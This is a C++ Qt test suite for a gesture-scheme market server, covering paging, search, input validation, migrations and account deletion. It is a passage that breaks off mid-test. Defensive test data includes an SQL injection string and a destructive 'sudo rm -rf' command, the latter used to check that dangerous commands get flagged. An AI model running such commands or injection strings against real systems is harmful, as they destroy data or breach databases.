        const Answer answer = checked(MarketServer::answer(result), method.toStdString() + ' ' + p);
        QCOMPARE(answer.status, status);
    }

    void paging_data() {
        QTest::addColumn<QString>("sort");
        QTest::addColumn<int>("size");
        for (const char* sort : {"recommend", "updated", "likes", "downloads"}) {
            // The sizes cover different endings for 100 schemes: 7 gives 14 full pages and one of
            // 2, 30 gives three full pages and one of 10, and 100 gives a single page that is full
            // and yet the last.
            for (const int size : {7, 30, 100}) {
                QTest::addRow("%s by %d", sort, size) << QString::fromLatin1(sort) << size;
            }
        }
    }

    void paging() {
        BACKEND_OR_SKIP();
        QFETCH(QString, sort);
        QFETCH(int, size);
        Backend& b = backend();
        if (!b.paging) {
            b.paging = std::make_unique<MarketServer>();
            const QString database = databaseOf(u"paging"_s);
            QVERIFY(!database.isEmpty());
            QVERIFY2(b.paging->start(database, relaxedLimits), qPrintable(b.paging->error()));
            seedHundred(*b.paging);
            // A failed check inside seedHundred() leaves just that function, so the failure has to
            // be asked for here to keep the row from going on with incomplete data.
            if (QTest::currentTestFailed()) {
                return;
            }
        }
        const MarketServer& market = *b.paging;

        // The expected order, from what is stored and the documented rules.
        struct Entry {
            qint64 id;
            QString uuid;
            qint64 likes;
            qint64 downloads;
            qint64 updatedAt;
            double score;
        };
        std::vector<Entry> entries;
        for (const QString& row :
             sqlColumn(market.database(),
                       u"SELECT id || ' ' || uuid || ' ' || likes || ' ' || downloads || ' ' || "
                       "updated_at || ' ' || COALESCE(shared_at, created_at) FROM schemes "
                       "WHERE shared = 1"_s)) {
            const QStringList f = row.split(u' ');
            QCOMPARE(f.size(), 6);
            const qint64 likes = f[2].toLongLong();
            const qint64 downloads = f[3].toLongLong();
            entries.push_back({f[0].toLongLong(), f[1], likes, downloads, f[4].toLongLong(),
                               std::log2(1.0 + 4.0 * static_cast<double>(likes) +
                                         static_cast<double>(downloads)) +
                                   f[5].toDouble() / 86400000.0 / 3.0});
        }
        QCOMPARE(entries.size(), 100u);
        // Pairs the sort value with the id, so that equal values are ordered by id. Many seeded
        // schemes tie, and without a second key the expected order would be undefined. Counters
        // and millisecond times are whole numbers that a double holds exactly.
        const auto key = [&sort](const Entry& e) {
            if (sort == "likes"_L1) {
                return std::pair<double, qint64>(static_cast<double>(e.likes), e.id);
            }
            if (sort == "downloads"_L1) {
                return std::pair<double, qint64>(static_cast<double>(e.downloads), e.id);
            }
            if (sort == "updated"_L1) {
                return std::pair<double, qint64>(static_cast<double>(e.updatedAt), e.id);
            }
            return std::pair<double, qint64>(e.score, e.id);
        };
        // Descending in both parts: the highest value comes first and, among equals, the highest
        // id.
        std::sort(entries.begin(), entries.end(),
                  [&key](const Entry& left, const Entry& right) { return key(left) > key(right); });
        QStringList expected;
        for (const Entry& e : entries) {
            expected.append(e.uuid);
        }

        QStringList seen;
        // Has no end condition of its own: it stops at the first page without more, and the check
        // at the bottom fails the test if a server keeps promising further pages.
        for (qint64 page = 0;; ++page) {
            const Answer answer = market.get(
                u"/scheme/market/%1/%2/%3"_s.arg(sort).arg(page).arg(size).toStdString());
            QCOMPARE(answer.status, 200);
            const auto resp = MarketSchemeTransMetaDataResp::parse(answer.json());
            for (const auto& item : resp.items()) {
                seen.append(item.uuid());
                const auto truth =
                    std::find_if(entries.begin(), entries.end(),
                                 [&item](const Entry& e) { return e.id == item.id(); });
                QVERIFY(truth != entries.end());
                QCOMPARE(item.likes(), std::optional<qint64>(truth->likes));
                QCOMPARE(item.downloads(), std::optional<qint64>(truth->downloads));
            }
            // The last page may be short, and by then all 100 schemes must have been seen. The
            // page after it has to be empty, so a client that asks once too often gets no repeats.
            if (!resp.hasMore()) {
                QVERIFY(resp.items().size() <= static_cast<std::size_t>(size));
                QCOMPARE(seen.size(), 100);
                const auto after = MarketSchemeTransMetaDataResp::parse(
                    market
                        .get(u"/scheme/market/%1/%2/%3"_s.arg(sort)
                                 .arg(page + 1)
                                 .arg(size)
                                 .toStdString())
                        .json());
                QVERIFY(after.items().empty());
                QVERIFY(!after.hasMore());
                break;
            }
            // A page that promises more must be full; a short one in the middle would mean that
            // entries were lost.
            QCOMPARE(resp.items().size(), static_cast<std::size_t>(size));
            QVERIFY(page < 100);
        }
        QCOMPARE(seen, expected);
        // Counts the distinct uuids, so an entry that appears on two pages is found even apart
        // from the order.
        QCOMPARE(QSet<QString>(seen.begin(), seen.end()).size(), 100);
    }

    // What a search finds, through real HTTP: names and descriptions, letter case folded the
    // same way for every script, the characters of LIKE and of FTS queries as plain text, texts
    // of one and two characters, never a private, hidden or deleted scheme, an updated scheme by
    // its new text only. segment is the path's last segment as sent.
    void searchFinds_data() {
        QTest::addColumn<QByteArray>("segment");
        QTest::addColumn<QStringList>("names");
        const auto row = [](const char* tag, const QString& text, const QStringList& names) {
            QTest::newRow(tag) << QUrl::toPercentEncoding(text) << names;
        };
        const auto raw = [](const char* tag, const QByteArray& segment, const QStringList& names) {
            QTest::newRow(tag) << segment << names;
        };
        const QString apples = u"Äpfel und Birnen"_s;
        const QString switcher = u"Workspace switcher"_s;
        const QString privet = u"Привет мир"_s;
        const QString tokyo = u"東京の地下鉄"_s;
        const QString quote = u"Quote \"marks\""_s;
        row("name", u"switcher"_s, {switcher});
        row("description", u"linkshänder"_s, {apples});
        row("name in capitals", u"WORKSPACE"_s, {switcher});
        row("German in capitals", u"ÄPFEL"_s, {apples});
        row("German decomposed", u"A\u0308PFEL"_s, {apples});
        row("Cyrillic in capitals", u"ПРИВЕТ"_s, {privet});
        row("Cyrillic description", u"ЖЕСТЫ ДЛЯ"_s, {privet});
        row("Greek final sigma", u"ΣΊΣΥΦΟΣ"_s, {u"Straße"_s});
        row("CJK substring", u"スワイプ"_s, {tokyo});
        row("CJK two characters", u"地下"_s, {tokyo});
        row("CJK one character", u"指"_s, {tokyo});
        row("one character beyond 16 bits", u"🐍"_s, {u"Emoji party"_s});
        row("one Cyrillic character", u"Ж"_s, {privet});
        row("one accented character", u"ä"_s, {apples});
        row("two digits", u"50"_s, {u"Fifty percent"_s, u"Fifty apples"_s});
        row("percent sign", u"50%"_s, {u"Fifty percent"_s});
        row("lone percent sign", u"%"_s, {u"Fifty percent"_s});
        row("underscore", u"a_b"_s, {u"Snake a_b case"_s});
        row("lone underscore", u"_"_s, {u"Snake a_b case"_s});
        row("backslash", u"\\"_s, {quote});
        row("exclamation mark", u"bang!"_s, {quote});
        row("lone exclamation mark", u"!"_s, {quote});
        row("lone double quote", u"\""_s, {quote});
        row("quoted word", u"\"marks\""_s, {quote});
        row("lone star", u"*"_s, {quote});
        row("star after a word", u"star *"_s, {quote});
        row("parenthesis", u"(paren)"_s, {quote});
        row("colon", u"colon:"_s, {quote});
        row("caret", u"^"_s, {quote});
        row("minus and operators", u"- OR NOT"_s, {quote});
        row("FTS syntax that finds nothing", u"NEAR(quote marks)"_s, {});
        row("SQL", u"' OR '1'='1"_s, {});
        raw("escaped slash", "either%2For", {u"Either way"_s});
        raw("plus signs escaped", "c%2B%2B", {u"Either way"_s});
        raw("plus signs as sent", "a+b", {u"Either way"_s});
        raw("white space around", "%20%20switcher%20", {switcher});
        raw("other white space around", "%C2%A0switcher%E3%80%80", {switcher});
        row("white space inside", u"fifty apples"_s, {u"Fifty apples"_s});
        row("shared by two accounts", u"apples"_s, {u"Fifty apples"_s, u"Other apples"_s});
        row("private", u"private apples"_s, {});
        row("hidden", u"hidden apples"_s, {});
        row("deleted", u"deleted apples"_s, {});
        row("deleted with its account", u"leaver apples"_s, {});
        row("old name", u"orchard before"_s, {});
        row("old description", u"words of old"_s, {});
        row("new name", u"orchard after"_s, {u"Orchard after"_s});
        row("new description", u"fresh words"_s, {u"Orchard after"_s});
        row("nowhere", u"nowhere at all"_s, {});
        row("two characters found nowhere", u"zq"_s, {});
        row("name and description together", u"switcher swipe"_s, {});
    }

    void searchFinds() {
        BACKEND_OR_SKIP();
        QFETCH(QByteArray, segment);
        QFETCH(QStringList, names);
        const MarketServer* market = searchMarket();
        QVERIFY(market);
        const Answer answer = searchGet(*market, "/scheme/search/updated/0/100/" + segment);
        QCOMPARE(answer.status, 200);
        QCOMPARE(answer.header("Content-Type"), std::string("application/json; charset=utf-8"));
        const auto page = MarketSchemeTransMetaDataResp::parse(answer.json());
        QVERIFY(!page.hasMore());
        QStringList found;
        for (const auto& item : page.items()) {
            found.append(item.name());
        }
        found.sort();
        names.sort();
        QCOMPARE(found, names);
        // Each entry is the market's record of the scheme, the command line count included.
        const auto market100 = MarketSchemeTransMetaDataResp::parse(
            market->get("/scheme/market/updated/0/100").json());
        for (const auto& item : page.items()) {
            const auto same =
                std::find_if(market100.items().begin(), market100.items().end(),
                             [&item](const auto& entry) { return entry.uuid() == item.uuid(); });
            QVERIFY(same != market100.items().end());
            QCOMPARE(item, *same);
        }
        const Json raw = answer.json();
        for (const Json& item : raw["items"]) {
            QCOMPARE(item.contains("commandLines"), item["name"] == "Workspace switcher");
        }
    }

    // Each order is the market's order with only the matches kept, page by page, hasMore false
    // on the last page only.
    void searchFollowsTheMarketOrder_data() {
        QTest::addColumn<QString>("sort");
        QTest::addColumn<int>("size");
        QTest::addColumn<QByteArray>("segment");
        for (const char* sort : {"recommend", "updated", "likes", "downloads"}) {
            for (const int size : {3, 100}) {
                QTest::addRow("%s by %d, trigrams", sort, size)
                    << QString::fromLatin1(sort) << size << QByteArray("TIE%20WORD");
                QTest::addRow("%s by %d, two characters", sort, size)
                    << QString::fromLatin1(sort) << size << QByteArray("%E2%99%A3%E2%99%A3");
            }
        }
    }

    void searchFollowsTheMarketOrder() {
        BACKEND_OR_SKIP();
        QFETCH(QString, sort);
        QFETCH(int, size);
        QFETCH(QByteArray, segment);
        const MarketServer* market = searchMarket();
        QVERIFY(market);
        QStringList expected;
        const auto all = MarketSchemeTransMetaDataResp::parse(
            market->get(u"/scheme/market/%1/0/100"_s.arg(sort).toStdString()).json());
        QVERIFY(!all.hasMore());
        for (const auto& item : all.items()) {
            if (item.name().startsWith(u"Tie "_s)) {
                expected.append(item.uuid());
            }
        }
        QCOMPARE(expected.size(), tieCount);
        QStringList seen;
        for (int page = 0;; ++page) {
            const Answer answer = searchGet(
                *market,
                u"/scheme/search/%1/%2/%3/"_s.arg(sort).arg(page).arg(size).toUtf8() + segment);
            QCOMPARE(answer.status, 200);
            const auto resp = MarketSchemeTransMetaDataResp::parse(answer.json());
            for (const auto& item : resp.items()) {
                seen.append(item.uuid());
            }
            const bool last = (page + 1) * size >= tieCount;
            QCOMPARE(resp.hasMore(), !last);
            QCOMPARE(static_cast<int>(resp.items().size()), last ? tieCount - page * size : size);
            if (last) {
                break;
            }
        }
        QCOMPARE(seen, expected);
    }

    // The search sees every change at its next request, also when the page was cached: an
    // update, making it private, sharing, the operator's hide, unhide and delete.
    void searchFollowsChanges() {
        BACKEND_OR_SKIP();
        QFETCH_GLOBAL(QString, database);
        MarketServer* market = searchMarket();
        QVERIFY(market);
        const QString token = backend().tokens[u"search-owner"_s];
        const QString uuid = uuidOf(0x301, 1);
        const auto names = [this, market](const QByteArray& segment) {
            const Answer answer = searchGet(*market, "/scheme/search/recommend/0/30/" + segment);
            QStringList list;
            if (answer.status != 200) {
                list.append(u"status %1"_s.arg(answer.status));
                return list;
            }
            const auto page = MarketSchemeTransMetaDataResp::parse(answer.json());
            for (const auto& item : page.items()) {
                list.append(item.name());
            }
            return list;
        };
        const QStringList gala{u"Orchard \u265E gala"_s};
        const QStringList fuji{u"Orchard \u265C fuji"_s};
        const auto upload = [&](const QStringList& name, const QString& description, bool shared) {
            return market
                ->post("/scheme/upload", schemeBody(uuid, name[0], shared, description), token)
                .status;
        };
        // The segments that find other names than these, one line each; empty when none does.
        const auto mismatches = [&names](std::initializer_list<const char*> segments,
                                         const QStringList& expected) {
            QStringList wrong;
            for (const char* segment : segments) {
                const QStringList found = names(segment);
                if (found != expected) {
                    wrong.append(QString::fromUtf8(segment) + u": "_s + found.join(u", "_s));
                }
            }
            return wrong.join(u'\n');
        };
        const auto galaTexts = {"gala", "CRISP", "%E2%99%9E"};
        const auto fujiTexts = {"fuji", "sweet", "%E2%99%9C"};
        QCOMPARE(upload(gala, u"Crisp and red"_s, true), 204);
        // Asked twice: the second answer comes from the cache.
        QCOMPARE(mismatches(galaTexts, gala), QString());
        QCOMPARE(mismatches(galaTexts, gala), QString());
        QCOMPARE(upload(fuji, u"Sweet and yellow"_s, true), 204);
        QCOMPARE(mismatches(galaTexts, {}), QString());
        QCOMPARE(mismatches(fujiTexts, fuji), QString());
        QCOMPARE(upload(fuji, u"Sweet and yellow"_s, false), 204);
        QCOMPARE(mismatches(fujiTexts, {}), QString());
        QCOMPARE(market->post("/scheme/share/" + uuid.toStdString(), std::string(), token).status,
                 204);
        QCOMPARE(mismatches(fujiTexts, fuji), QString());

        // Other processes' changes reach a PostgreSQL server as notifications, within moments.
        const int wait = database == "postgresql"_L1 ? 15000 : 0;
        QCOMPARE(market->admin({u"scheme"_s, u"hide"_s, uuid}).exitCode, 0);
        QTRY_COMPARE_WITH_TIMEOUT(mismatches(fujiTexts, {}), QString(), wait);
        QCOMPARE(market->admin({u"scheme"_s, u"unhide"_s, uuid}).exitCode, 0);
        QTRY_COMPARE_WITH_TIMEOUT(mismatches(fujiTexts, fuji), QString(), wait);
        QCOMPARE(market->admin({u"scheme"_s, u"delete"_s, uuid}).exitCode, 0);
        QTRY_COMPARE_WITH_TIMEOUT(mismatches(fujiTexts, {}), QString(), wait);
        checkSearchIndex(market->database());
    }

    // The order, page and size follow the market route's rules and messages; the text must be
    // UTF-8 without control characters and hold 1 to 100 characters besides the white space
    // around it.
    void searchPathsAreValidated_data() {
        QTest::addColumn<QByteArray>("path");
        QTest::addColumn<int>("status");
        QTest::addColumn<QString>("message");
        const QByteArray base = "/scheme/search/likes/0/30/";
        const auto row = [&base](const char* tag, const QByteArray& segment, int status,
                                 const QString& message = {}) {
            QTest::newRow(tag) << base + segment << status << message;
        };
        const QString length = u"the search text must have 1 to 100 characters besides the "
                               "white space around it"_s;
        const QString utf8 = u"the search text must be UTF-8"_s;
        const QString control = u"the search text must not contain control characters"_s;
        const auto repeated = [](const QString& text, int times) {
            return QUrl::toPercentEncoding(text.repeated(times));
        };
        row("one character", "x", 200);
        row("100 characters", QByteArray(100, 'x'), 200);
        row("100 characters and white space around", "%20%20" + QByteArray(100, 'x') + "%20", 200);
        row("100 Cyrillic characters", repeated(u"ж"_s, 100), 200);
        row("100 characters beyond 16 bits", repeated(u"🐍"_s, 100), 200);
        row("a slash", "%2F", 200);
        row("a byte order mark is text", "%EF%BB%BFx", 200);
        row("empty", "", 400, length);
        row("only spaces", "%20%20%20", 400, length);
        row("only other white space", "%C2%A0%E3%80%80", 400, length);
        row("101 characters", QByteArray(101, 'x'), 400, length);
        row("101 Cyrillic characters", repeated(u"ж"_s, 101), 400, length);
        row("101 characters beyond 16 bits", repeated(u"🐍"_s, 101), 400, length);
        // U+FB2C folds to three characters (composition leaves it decomposed): the limit holds
        // for the folded text as well.
        const QString folded =
            u"the search text must have at most 100 characters once its letter case is folded"_s;
        row("33 characters folding to 99", repeated(u"\uFB2C"_s, 33), 200);
        row("34 characters folding to 102", repeated(u"\uFB2C"_s, 34), 400, folded);
        row("100 characters folding to 300", repeated(u"\uFB2C"_s, 100), 400, folded);
        row("byte FF", "%FF", 400, utf8);
        row("overlong slash", "%C0%AF", 400, utf8);
        row("surrogate", "%ED%A0%80", 400, utf8);
        row("cut short", "ab%E2%82", 400, utf8);
        row("beyond U+10FFFF", "%F4%90%80%80", 400, utf8);
        row("NUL", "%00", 400, control);
        row("NUL inside", "a%00b", 400, control);
        row("tab", "a%09b", 400, control);
        row("tab around", "%09ab", 400, control);
        row("line feed", "a%0Ab", 400, control);
        row("carriage return", "a%0Db", 400, control);
        row("unit separator", "a%1Fb", 400, control);
        row("DEL", "a%7Fb", 400, control);
        row("C1 first", "a%C2%80b", 400, control);
        row("C1 last", "a%C2%9Fb", 400, control);
        // A search lists at most a thousand schemes.
        QTest::newRow("far page") << QByteArray("/scheme/search/updated/999999999999999999/100/a")
                                  << 400
                                  << u"a search lists at most 1000 schemes: narrow the text to "
                                     "see others"_s;
        const QString order = u"the order must be recommend, updated, likes or downloads"_s;
        const QString page = u"the page must be a whole number from 0"_s;
        const QString size = u"the page size must be from 1 to 100"_s;
        const auto path = [](const char* tag, const char* text, const QString& message) {
            QTest::newRow(tag) << QByteArray(text) << 400 << message;
        };
        path("unknown order", "/scheme/search/newest/0/30/x", order);
        path("order in capitals", "/scheme/search/LIKES/0/30/x", order);
        path("negative page", "/scheme/search/likes/-1/30/x", page);
        path("page in exponent form", "/scheme/search/likes/1e3/30/x", page);
        path("page of 19 digits", "/scheme/search/likes/9223372036854775807/30/x", page);
        path("size 0", "/scheme/search/likes/0/0/x", size);
        path("size 101", "/scheme/search/likes/0/101/x", size);
        path("size empty", "/scheme/search/likes/0//x", size);
        path("bad order and bad text", "/scheme/search/newest/0/30/%FF", order);
        QTest::newRow("raw slash")
            << QByteArray("/scheme/search/likes/0/30/a/b") << 404 << QString();
    }

    void searchPathsAreValidated() {
        BACKEND_OR_SKIP();
        QFETCH(QByteArray, path);
        QFETCH(int, status);
        QFETCH(QString, message);
        const Answer answer = searchGet(server(), path);
        QCOMPARE(answer.status, status);
        if (status == 200) {
            const auto page = MarketSchemeTransMetaDataResp::parse(answer.json());
            if (path.contains("999999")) {
                QVERIFY(page.items().empty());
                QVERIFY(!page.hasMore());
            }
        } else if (!message.isEmpty()) {
            QCOMPARE(answer.text(), u"error: "_s + message + u'\n');
            QCOMPARE(answer.header("Content-Type"), std::string("text/plain; charset=utf-8"));
        }
    }

    // A market made before schemes said what they run counts the command lines of the schemes
    // it holds when a server starts on it; bindings given as JSON texts count too.
    void commandLinesAreCountedForSchemesStoredBeforeIt() {
        BACKEND_OR_SKIP();
        const QString url = databaseOf(u"before_command_lines"_s);
        QVERIFY(!url.isEmpty());
        const QString command =
            uR"({"id":null,"gesture":"tap","direction":"none","fingers":%1,"type":"commandline","command":"x","remark":null})"_s;
        const QString builtIn =
            uR"({"id":null,"gesture":"swipe","direction":"up","fingers":3,"type":"built_in","command":"ShowWorkspace","remark":null})"_s;
        const QStringList gestures{
            u"[]"_s, u"["_s + builtIn + u"]"_s,
            u"["_s + command.arg(3) + u","_s + builtIn + u","_s + command.arg(4) + u"]"_s,
            // A binding stored as a JSON text holding it.
            u"[\""_s + QString(command.arg(5)).replace(u"\""_s, u"\\\""_s) + u"\"]"_s};
        {
            MarketDatabase database(DatabaseUrl::parse(url));
            database.migrate(3);
            QCOMPARE(database.schemaVersion(), 3);
            database.write([&gestures](Sql& sql) {
                sql.execute(u"INSERT INTO users (email, email_key, secret_hash, blocked, "
                            "created_at, updated_at) VALUES ('older@example.com', "
                            "'older@example.com', '$argon2id$placeholder', 0, 1, 1)"_s);
                for (int n = 0; n < gestures.size(); ++n) {
                    sql.execute(
                        u"INSERT INTO schemes (uuid, user_id, name, description, gestures, "
                        "shared, created_at, updated_at, shared_at) "
                        "VALUES (?, (SELECT id FROM users), ?, '', ?, 1, ?, ?, ?)"_s,
                        {uuidOf(0x303, n), u"Older %1"_s.arg(n), gestures[n], n + 1, n + 1, n + 1});
                }
            });
        }
        MarketServer market;
        QVERIFY2(market.start(url), qPrintable(market.error()));
        httplib::Client client = market.client();
        const auto page = MarketSchemeTransMetaDataResp::parse(
            MarketServer::answer(client.Get("/scheme/market/updated/0/30")).json());
        QMap<QString, std::optional<qint64>> counts;
        for (const auto& item : page.items()) {
            counts.insert(item.name(), item.commandLines());
        }
        QCOMPARE(counts.value(u"Older 0"_s), std::nullopt);
        QCOMPARE(counts.value(u"Older 1"_s), std::nullopt);
        QCOMPARE(counts.value(u"Older 2"_s), std::optional<qint64>(2));
        QCOMPARE(counts.value(u"Older 3"_s), std::optional<qint64>(1));
        QCOMPARE(counts.size(), 4);
        QVERIFY2(market.stop(), qPrintable(market.log()));
    }

    // A market made before the lists said what commands do marks the schemes it holds when a
    // server starts on it.
    void commandMarksAreFoundForSchemesStoredBeforeThem() {
        BACKEND_OR_SKIP();
        const QString url = databaseOf(u"before_command_marks"_s);
        QVERIFY(!url.isEmpty());
        const QString command =
            uR"({"id":null,"gesture":"tap","direction":"none","fingers":3,"type":"commandline","command":"%1","remark":null})"_s;
        const QStringList gestures{u"[]"_s, u"["_s + command.arg(u"sudo rm -rf /opt/x"_s) + u"]"_s,
                                   u"["_s + command.arg(u"echo sudo"_s) + u"]"_s};
        {
            MarketDatabase database(DatabaseUrl::parse(url));
            database.migrate(5);
            QCOMPARE(database.schemaVersion(), 5);
            database.write([&gestures](Sql& sql) {
                sql.execute(u"INSERT INTO users (email, email_key, secret_hash, blocked, "
                            "created_at, updated_at) VALUES ('older@example.com', "
                            "'older@example.com', '$argon2id$placeholder', 0, 1, 1)"_s);
                for (int n = 0; n < gestures.size(); ++n) {
                    sql.execute(
                        u"INSERT INTO schemes (uuid, user_id, name, description, gestures, "
                        "shared, created_at, updated_at, shared_at) "
                        "VALUES (?, (SELECT id FROM users), ?, '', ?, 1, ?, ?, ?)"_s,
                        {uuidOf(0x305, n), u"Older %1"_s.arg(n), gestures[n], n + 1, n + 1, n + 1});
                }
            });
        }
        MarketServer market;
        QVERIFY2(market.start(url), qPrintable(market.error()));
        httplib::Client client = market.client();
        const auto page = MarketSchemeTransMetaDataResp::parse(
            MarketServer::answer(client.Get("/scheme/market/updated/0/30")).json());
        QMap<QString, QStringList> marks;
        for (const auto& item : page.items()) {
            marks.insert(item.name(), CommandMarks::namesOf(item.summary().marks.value_or(
                                          std::vector<CommandMark>{CommandMark::hidesCode})));
            QCOMPARE(item.summary()
                         .bindings.value_or(std::vector<swipeloom_api::BindingsSummary::Binding>(9))
                         .size(),
                     std::size_t(item.name() == u"Older 0"_s ? 0 : 1));
        }
        QCOMPARE(marks.value(u"Older 0"_s), QStringList{});
        QCOMPARE(marks.value(u"Older 1"_s),
                 (QStringList{u"deletes_files"_s, u"asks_rights"_s, u"changes_system"_s}));
        QCOMPARE(marks.value(u"Older 2"_s), QStringList{});
        QCOMPARE(marks.size(), 3);
        QVERIFY2(market.stop(), qPrintable(market.log()));
    }

    // A market made before the search came is indexed when a server starts on it: its schemes
    // are found, private ones not.
    void searchFindsSchemesStoredBeforeIt() {
        BACKEND_OR_SKIP();
        const QString url = databaseOf(u"before_search"_s);
        QVERIFY(!url.isEmpty());
        {
            MarketDatabase database(DatabaseUrl::parse(url));
            database.migrate(4);
            QCOMPARE(database.schemaVersion(), 4);
            database.write([](Sql& sql) {
                sql.execute(u"INSERT INTO users (email, email_key, secret_hash, blocked, "
                            "created_at, updated_at) VALUES ('old@example.com', "
                            "'old@example.com', '$argon2id$placeholder', 0, 1, 1)"_s);
                int n = 0;
                for (const auto& [name, description, shared] :
                     {std::tuple{u"Stored Äpfel"_s, u"From before the index"_s, 1},
                      std::tuple{u"Before zwei"_s, u"ПРИВЕТ"_s, 1},
                      std::tuple{u"Before private"_s, u"Hidden äpfel"_s, 0}}) {
                    ++n;
                    sql.execute(u"INSERT INTO schemes (uuid, user_id, name, description, gestures, "
                                "shared, created_at, updated_at, shared_at) "
                                "VALUES (?, (SELECT id FROM users), ?, ?, '[]', ?, ?, ?, ?)"_s,
                                {uuidOf(0x302, n), name, description, shared, n, n, n});
                }
            });
        }
        MarketServer market;
        QVERIFY2(market.start(url), qPrintable(market.error()));
        QCOMPARE(sqlColumn(url, u"SELECT MAX(version) FROM schema_migrations"_s),
                 QStringList{QString::number(MarketMigrations::all().back().version)});
        const auto names = [this, &market](const QByteArray& segment) {
            QStringList list;
            const auto page = MarketSchemeTransMetaDataResp::parse(
                searchGet(market, "/scheme/search/updated/0/30/" + segment).json());
            for (const auto& item : page.items()) {
                list.append(item.name());
            }
            return list;
        };
        QCOMPARE(names(QUrl::toPercentEncoding(u"ÄPFEL"_s)), QStringList{u"Stored Äpfel"_s});
        QCOMPARE(names(QUrl::toPercentEncoding(u"ä"_s)), QStringList{u"Stored Äpfel"_s});
        QCOMPARE(names("the%20index"), QStringList{u"Stored Äpfel"_s});
        QCOMPARE(names(QUrl::toPercentEncoding(u"привет"_s)), QStringList{u"Before zwei"_s});
        QCOMPARE(names("before"), (QStringList{u"Before zwei"_s, u"Stored Äpfel"_s}));
        QCOMPARE(names("private"), QStringList());
        checkSearchIndex(url);
        QVERIFY2(market.stop(), qPrintable(market.log()));
    }

    // A PostgreSQL account that may not create pg_trgm stops the server at the migration with a
    // message that says what to do, and leaves the database as it was; once the extension is
    // there, the same account migrates.
    void searchNeedsTheTrigramExtension() {
        BACKEND_OR_SKIP();
        QFETCH_GLOBAL(QString, database);
        if (database != "postgresql"_L1) {
            QSKIP("PostgreSQL's extensions only");
        }
        const QString owned = m_cluster.createDatabase(u"not_owned"_s);
        QVERIFY(!owned.isEmpty());
        QCOMPARE(sqlColumn(owned, u"CREATE ROLE searcher LOGIN"_s), QStringList());
        QCOMPARE(sqlColumn(owned, u"GRANT CREATE ON SCHEMA public TO searcher"_s), QStringList());
        const QString asSearcher = QString(owned).replace(u"//postgres@"_s, u"//searcher@"_s);
        MarketServer market;
        QVERIFY(!market.start(asSearcher));
        QVERIFY2(market.error().contains(u"pg_trgm"_s), qPrintable(market.error()));
        QVERIFY2(market.error().contains(u"CREATE EXTENSION pg_trgm"_s),
                 qPrintable(market.error()));
        QCOMPARE(sqlColumn(owned, u"SELECT COUNT(*) FROM pg_tables WHERE schemaname = 'public'"_s),
                 QStringList{u"0"_s});
        QCOMPARE(sqlColumn(owned, u"CREATE EXTENSION pg_trgm"_s), QStringList());
        QVERIFY2(market.start(asSearcher), qPrintable(market.error()));
        QCOMPARE(market.get("/scheme/search/likes/0/30/abc").status, 200);
        QVERIFY2(market.stop(), qPrintable(market.log()));
    }

    void deletingAnAccount() {
        BACKEND_OR_SKIP();
        const QString email = u"leaver@example.com"_s;
        const QString leaver = account(u"leaver"_s);
        const QString keeper = account(u"keeper"_s);
        const QString own = uuidOf(0x108, 1);
        const QString kept = uuidOf(0x108, 2);
        QCOMPARE(post("/scheme/upload", schemeBody(own, u"Leaving"_s, true), leaver).status, 204);
        QCOMPARE(post("/scheme/upload", schemeBody(kept, u"Staying"_s, true), keeper).status, 204);
        // Likes go both ways, so the deletion has to clean up the likes the account gave as well
        // as those its scheme received.
        QCOMPARE(get("/scheme/like/" + kept.toStdString() + "/like", leaver).status, 204);
        QCOMPARE(get("/scheme/like/" + own.toStdString() + "/like", keeper).status, 204);
        QCOMPARE(get("/scheme/download/" + kept.toStdString(), leaver).status, 200);
        QCOMPARE(findIn(uploadedBy(keeper), kept)->likes(), std::optional<qint64>(1));

        CommandResult result = admin({u"user"_s, u"delete"_s, email});
        QVERIFY2(result.exitCode == 0, qPrintable(result.err));
        QCOMPARE(get("/auth/status", leaver).status, 401);
        QCOMPARE(get("/scheme/download/" + own.toStdString()).status, 404);
        // The like of the deleted account is taken off the counter of a scheme that stays, from 1
        // down to 0.
        QCOMPARE(findIn(uploadedBy(keeper), kept)->likes(), std::optional<qint64>(0));
        // The keeper's like pointed at a scheme that is gone, so it must drop out of the list.
        QVERIFY(listOf(get("/scheme/user/liked", keeper)).empty());
        QVERIFY(!admin({u"user"_s, u"list"_s}).out.contains(email));
        // The name is free again, and the address can sign up anew.
        QCOMPARE(
            post("/scheme/upload", schemeBody(uuidOf(0x108, 3), u"Leaving"_s, true), keeper).status,
            204);
        // The address is unknown again and gets the sign-up answer. The new link is not opened, so
        // there is still no account and the second deletion below has nothing to delete.
        QCOMPARE(post("/auth/login_or_signup", loginBody(email, u"pw-leaver"_s)).status, 404);

        result = admin({u"user"_s, u"delete"_s, email});
        // A deletion that finds no account must report it by exit code and message, so that a
        // script can notice.
        QCOMPARE(result.exitCode, 1);
        QVERIFY(!result.err.isEmpty());
    }

    // A page cached before an administration command is never served after it, whichever
    // connection (and so whichever worker and database connection) asks, also when many ask at
    // once; on PostgreSQL the change arrives as a notification, within moments.
    void pagesReflectAdministrationCommands() {
        BACKEND_OR_SKIP();
        QFETCH_GLOBAL(QString, database);
        const QString token = account(u"fleeting"_s);
        const QString uuid = uuidOf(0x109, 1);
        QCOMPARE(post("/scheme/upload", schemeBody(uuid, u"Fleeting"_s, true), token).status, 204);
        const MarketServer& market = server();
        const auto shows = [&market, &uuid]() {
            const auto page = MarketSchemeTransMetaDataResp::parse(
                market.get("/scheme/market/updated/0/100").json());
            return std::any_of(page.items().begin(), page.items().end(),
                               [&uuid](const auto& item) { return item.uuid() == uuid; });
        };
        // The page is cached, asked for on several connections.
        for (int i = 0; i < 8; ++i) {
            QVERIFY(shows());
        }
        const CommandResult result = admin({u"user"_s, u"delete"_s, u"fleeting@example.com"_s});
        QVERIFY2(result.exitCode == 0, qPrintable(result.err));
        if (database == "postgresql"_L1) {
            QTRY_VERIFY_WITH_TIMEOUT(!shows(), 15000);
        }
        // Forty fresh connections, eight at a time.
        std::atomic<int> stale{0};
        std::vector<std::thread> askers;
        for (int t = 0; t < 8; ++t) {
            askers.emplace_back([&] {
                for (int i = 0; i < 5; ++i) {
                    stale += shows() ? 1 : 0;
                }
            });
        }
        for (std::thread& asker : askers) {
            asker.join();
        }
        QCOMPARE(stale.load(), 0);
        backend().tokens.erase(u"fleeting"_s);
    }

    void userListFormat() {
        BACKEND_OR_SKIP();
        // Makes sure that the list has at least one line, as the loop below would check nothing on
        // an empty one.
        QVERIFY(!account(u"listed"_s).isEmpty());
        const CommandResult result = admin({u"user"_s, u"list"_s});
        QCOMPARE(result.exitCode, 0);
        for (const QString& line : result.out.split(u'\n', Qt::SkipEmptyParts)) {
            const QStringList fields = line.split(u'\t');
            // Each line has four fields separated by tabs: address, state, a date with
